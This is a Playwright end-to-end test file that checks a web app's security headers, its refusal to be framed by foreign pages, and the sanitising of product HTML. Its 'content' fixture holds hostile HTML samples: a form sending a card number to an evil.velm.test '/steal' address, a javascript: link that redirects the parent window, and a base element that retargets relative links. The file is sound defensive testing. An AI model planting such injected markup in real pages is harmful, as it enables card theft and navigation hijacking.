// The app's origin as a browser sees it: its headers, its refusal to be framed, and the brand's
// product page, which may be framed only by the app and never navigates anything itself.
import type { Page } from '@playwright/test';
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import { ensureBuilt } from '../../scripts/lib.mjs';
import { pushLocation } from './app-hooks';
import { expect, test, type Service } from './fixtures';
import { browseAsVisitor } from './helpers';

// A page of someone else's site; the browser is handed it without any network.
const foreign = 'http://foreign.velm.test';

/**
 * Opens a page on the foreign origin with the given body, usually an iframe. The route has to be
 * registered before goto, because the answer for that address comes from the route alone.
 */
async function openForeignPage(page: Page, body: string): Promise<void> {
  // localhost framed by another origin needs the local-network grant.
  await page.context().grantPermissions(['local-network-access']);
  await page.route(`${foreign}/**`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><meta charset="utf-8">${body}`,
    }),
  );
  await page.goto(`${foreign}/`);
}

/** The URL of the foreign page's frame: a browser error page once its document was refused. */
const framedUrl = (page: Page) =>
  page
    .frames()
    .find((f) => f !== page.mainFrame())
    ?.url();

test('the app is served with its policy and the headers a production host sends', async ({
  request,
  service,
}) => {
  // The start page and a deep link are both asked for, so a policy sent with only one of them
  // would be noticed.
  for (const path of ['/', '/product_detail/1001']) {
    const headers = (await request.get(path)).headers();
    const csp = headers['content-security-policy'];
    // These checks look for parts of the policy, so a directive may list further sources after the
    // ones named here.
    expect(csp).toContain("default-src 'self'");
    expect(csp).toContain("script-src 'self'");
    expect(csp).toContain("frame-ancestors 'none'");
    expect(csp).toContain(`frame-src 'self' ${service.h5Origin} https: http:`);
    expect(csp).toMatch(new RegExp(`img-src 'self' data: blob: ${service.h5Origin}`));
    expect(csp).toContain("worker-src 'self'");
    expect(headers['x-content-type-options']).toBe('nosniff');
    expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin');
    expect(headers['permissions-policy']).toContain('camera=()');
    expect(headers['permissions-policy']).toContain(`fullscreen=(self "${service.h5Origin}")`);
  }
});

test('only the build made for these tests carries the test hook', () => {
  // ensureBuilt may have to run a whole build inside this test, hence three minutes.
  test.setTimeout(180_000);
  // Looks for the hook's name as plain text in the built scripts. It must therefore be a name that
  // survives bundling, as a property name on window does.
  const hooked = (dir: string) =>
    readdirSync(join(dir, 'assets'))
      .filter((name) => name.endsWith('.js'))
      .some((name) => readFileSync(join(dir, 'assets', name), 'utf8').includes('__velmTest'));
  // The build `npm start` serves, made here if it is stale.
  expect(hooked(ensureBuilt('app'))).toBe(false);
  // Also the control for the check above: it proves that the search finds the hook when it is
  // there.
  expect(hooked(ensureBuilt('e2e'))).toBe(true);
});

test.describe('framed by a foreign page', () => {
  // The refusals these tests provoke are themselves policy violations, so they are announced as
  // expected.
  test.use({ cspViolationsExpected: true });

  test('the app draws nothing', async ({ page, service }) => {
    await openForeignPage(
      page,
      `<iframe src="${service.origin}/" width="390" height="600"></iframe>`,
    );
    // The frame reaches its error page some time after goto returns, so its URL is polled.
    await expect.poll(() => framedUrl(page)).toMatch(/^chrome-error:/);
    await expect(page.frameLocator('iframe').locator('#root')).toHaveCount(0);
  });

  test('the product page is refused, and its bridge ignores a foreign hello', async ({
    page,
    service,
  }) => {
    // The test has two halves. First the header alone keeps the page out of the frame; then the
    // header is removed, so that the page loads and its script has to ignore the stranger by
    // itself.
    const product = `${service.h5Origin}/h5/product/1001?channel=p_1&language=english`;
    await openForeignPage(page, `<iframe src="${product}"></iframe>`);
    await expect.poll(() => framedUrl(page)).toMatch(/^chrome-error:/);

    // Even where a page came without the header, only the app's hello is answered.
    await page.route(`${service.h5Origin}/h5/product/**`, async (route) => {
      // The real answer is fetched and passed on with its own body and status; only the headers
      // are replaced, by a copy without the policy.
      const response = await route.fetch();
      const headers = { ...response.headers() };
      delete headers['content-security-policy'];
      await route.fulfill({ response, headers });
    });
    // Runs in the foreign page. The listener is added before the frame, so no early answer is
    // missed, and the list sits on window so that a later evaluate can read it.
    await page.evaluate((src) => {
      const w = window as unknown as { acks: unknown[] };
      w.acks = [];
      window.addEventListener('message', (e) => w.acks.push(e.data));
      const frame = document.createElement('iframe');
      frame.src = src;
      frame.onload = () => {
        // The target "*" delivers the hello whatever the frame's origin is, so silence cannot come
        // from an undelivered message. Five are sent in a row, and none may be answered.
        for (let i = 0; i < 5; i++) frame.contentWindow!.postMessage({ velmHello: true }, '*');
      };
      document.body.replaceChildren(frame);
    }, product);
    const framed = page.frameLocator('iframe');
    // Shows that the product page really loaded this time; without that, an empty list of answers
    // would prove nothing.
    await expect(framed.locator('#page')).toBeAttached();
    // An answer that must not come cannot be awaited, so the page gets half a second in which to
    // send one.
    await page.waitForTimeout(500);
    expect(await page.evaluate(() => (window as unknown as { acks: unknown[] }).acks)).toEqual([]);
  });
});

/**
 * One plain paragraph as the control, then four things the page has to neutralise: a form, a
 * script link aimed at the parent, a link that targets the top window, and a base element that
 * would redirect relative addresses.
 */
const content = [
  '<p>Made by hand.</p>',
  '<form action="https://evil.velm.test/steal"><input name="card"><button>Pay</button></form>',
  '<p><a href="javascript:parent.location=\'https://evil.velm.test\'">Run</a></p>',
  '<p><a href="https://story.velm.test/summit" target="_top">Read the story</a></p>',
  '<base href="https://evil.velm.test/">',
].join('');

/**
 * Replaces only the content field of the service's real answer, so the rest of the product stays
 * valid. The route must be set before the product page opens and loads its detail.
 */
async function productWithContent(page: Page, service: Service): Promise<void> {
  await page.route(`${service.origin}/api/web/t-goods/detail**`, async (route) => {
    const response = await route.fetch();
    const body = (await response.json()) as { data: Record<string, unknown> };
    body.data = { ...body.data, content };
    await route.fulfill({ response, json: body });
  });
  await browseAsVisitor(page, 'english');
  await pushLocation(page, '/product_detail/1001');
}

test('product content keeps no form, and its web link opens outside through the app', async ({
  page,
  context,
  service,
}) => {
  // Set on the context and not on the page, because the story opens in a new page that a route of
  // this page would not cover.
  await context.route('https://story.velm.test/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>story</title>' }),
  );
  await productWithContent(page, service);
  const iframe = page.locator('iframe[src*="/h5/product/1001"]');
  // The sandbox allows neither popups nor top navigation. The frame cannot open the story by
  // itself, so the new page seen below has to come from the app.
  await expect(iframe).toHaveAttribute('sandbox', 'allow-scripts allow-same-origin');
  const frame = page.frameLocator('iframe[src*="/h5/product/1001"]');
  await expect(frame.getByText('Made by hand.')).toBeVisible();
  await expect(frame.locator('#content').locator('form, input, button, base')).toHaveCount(0);
  // A Frame object is needed here besides the locator, since only it can report its URL and
  // evaluate script. Both addresses are noted before the clicks to compare with afterwards.
  const framed = page.frame({ url: /\/h5\/product\/1001/ })!;
  const frameUrl = framed.url();
  const appUrl = page.url();

  // Found by its text and not as a link, so the click works even if the address was stripped from
  // it.
  await frame.getByText('Run').click();
  // The wait starts before the click and is awaited after it; started later, it could miss the
  // event.
  const opened = context.waitForEvent('page');
  await frame.getByRole('link', { name: 'Read the story' }).click();
  expect((await opened).url()).toBe('https://story.velm.test/summit');

  // Leaves time for a late navigation, which the next checks would then notice.
  await page.waitForTimeout(300);
  expect(page.url()).toBe(appUrl);
  expect(framed.url()).toBe(frameUrl);
  // An unchanged base URI shows that the base element in the content had no effect.
  expect(await framed.evaluate(() => document.baseURI)).toBe(frameUrl);
  // The app and the story: the script link opened no page of its own.
  expect(context.pages()).toHaveLength(2);
});
